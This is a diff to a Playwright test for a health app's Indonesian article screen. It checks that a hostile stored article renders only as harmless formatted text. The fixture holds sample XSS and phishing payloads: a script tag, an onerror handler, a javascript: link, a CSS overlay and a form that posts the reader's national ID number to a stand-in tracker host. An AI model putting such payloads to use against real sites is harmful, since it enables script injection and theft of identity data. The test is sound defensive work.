@@ -1,6 +1,7 @@
-import { expect, type Page, test } from '@playwright/test';
+import type { Page } from '@playwright/test';
 import { firstFacilityPatients, type SeedPatient } from '../standin/seed';
 import { articleRow, contentReply, type Envelope, storeArticle } from './fixtures/content';
+import { expect, test } from './fixtures/contentPolicy';
 import {
   BANNER_LIST,
   INFORMATION_LIST,
@@ -104,35 +105,68 @@ test.describe('either envelope', () => {
 });
 
 test.describe('the Article screen', () => {
-  test('markup that holds a script, an event handler or a "javascript:" link shows as text and runs nothing', async ({
+  test('a hostile article shows its formatted text only: nothing runs, loads from elsewhere, covers the close button or unstyles the app, and its web link opens a new tab', async ({
     page,
     context,
+    policyViolations,
   }) => {
+    const elsewhere: string[] = [];
+    await context.route('https://tracker.example/**', (route) => {
+      elsewhere.push(new URL(route.request().url()).pathname);
+      return route.fulfill({ status: 204 });
+    });
     await context.route('https://www.kemkes.go.id/**', (route) => route.fulfill({ body: 'ok' }));
     await storeArticle(
       page,
       articleRow('Artikel berbahaya', {
         body:
-          '<p>Paragraf <b>tebal</b></p><script>window.ran = "script"</script>' +
-          '<img src="x.png" onerror="window.ran = \'onerror\'">' +
+          '<p>Paragraf <b>tebal</b></p><style>ion-app{display:none}</style>' +
+          '<p style="position:fixed;inset:0;z-index:99999;margin:0;background:#fff">Menutupi layar</p>' +
+          '<form action="https://tracker.example/nik" method="post"><p>Masukkan NIK Anda</p>' +
+          '<input name="nik"><button type="submit">Kirim</button></form>' +
+          '<p><img src="https://tracker.example/pixel.gif" alt=""></p>' +
+          '<script>window.ran = "script"</script><img src="x.png" onerror="window.ran = \'onerror\'">' +
           '<p><a href="javascript:window.ran=\'link\'">tautan jahat</a> dan ' +
           '<a href="https://www.kemkes.go.id/">Kemenkes</a></p>',
       }),
     );
     await page.goto('/information/');
-    const body = articleScreen(page).locator('.article-body');
+    const screen = articleScreen(page);
+    const body = screen.locator('.article-body');
     await expect(body.locator('b')).toHaveText('tebal');
-    await expect(body.locator('script')).toHaveCount(0);
-    await expect(body.locator('[onerror]')).toHaveCount(0);
+    await expect(body).toContainText('Menutupi layar');
+    await expect(body.locator('style, [style], form, input, button, img, script, [onerror]')).toHaveCount(0);
+
+    // The app keeps its look, and the close button is on top where a tap reaches it.
+    expect(await page.locator('ion-app').evaluate((app) => getComputedStyle(app).display)).toBe('flex');
+    const close = screen.getByRole('button', { name: 'Tutup' });
+    await expect(close).toBeVisible();
+    const tapReaches = await screen.locator('ion-button.close-button').evaluate((button) => {
+      const box = button.getBoundingClientRect();
+      const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
+      return hit !== null && button.contains(hit);
+    });
+    expect(tapReaches).toBe(true);
+
     await body.getByText('tautan jahat').click();
     await page.waitForTimeout(500);
     expect(await page.evaluate(() => (window as unknown as { ran?: string }).ran)).toBeUndefined();
 
-    // A link opens outside the app's own page, which stays where it was.
+    // A web link opens a new tab that cannot reach back into the app, which stays where it was.
     const opened = page.waitForEvent('popup');
     await body.getByRole('link', { name: 'Kemenkes' }).click();
-    expect((await opened).url()).toBe('https://www.kemkes.go.id/');
+    const tab = await opened;
+    expect(tab.url()).toBe('https://www.kemkes.go.id/');
+    expect(await tab.evaluate(() => window.opener)).toBeNull();
     await expect(page).toHaveURL(/\/information\/?$/);
+    expect(elsewhere).toEqual([]);
+
+    // The policy refused the event handler as the markup was read, before the allowlist dropped it.
+    expect([...new Set(policyViolations)]).toEqual(['script-src-attr blocked inline']);
+    policyViolations.length = 0;
+
+    await close.click();
+    await expect(page).not.toHaveURL(/\/information\/?$/);
   });
 
   test('an article without a date shows "Tanggal: " alone', async ({ page }) => {
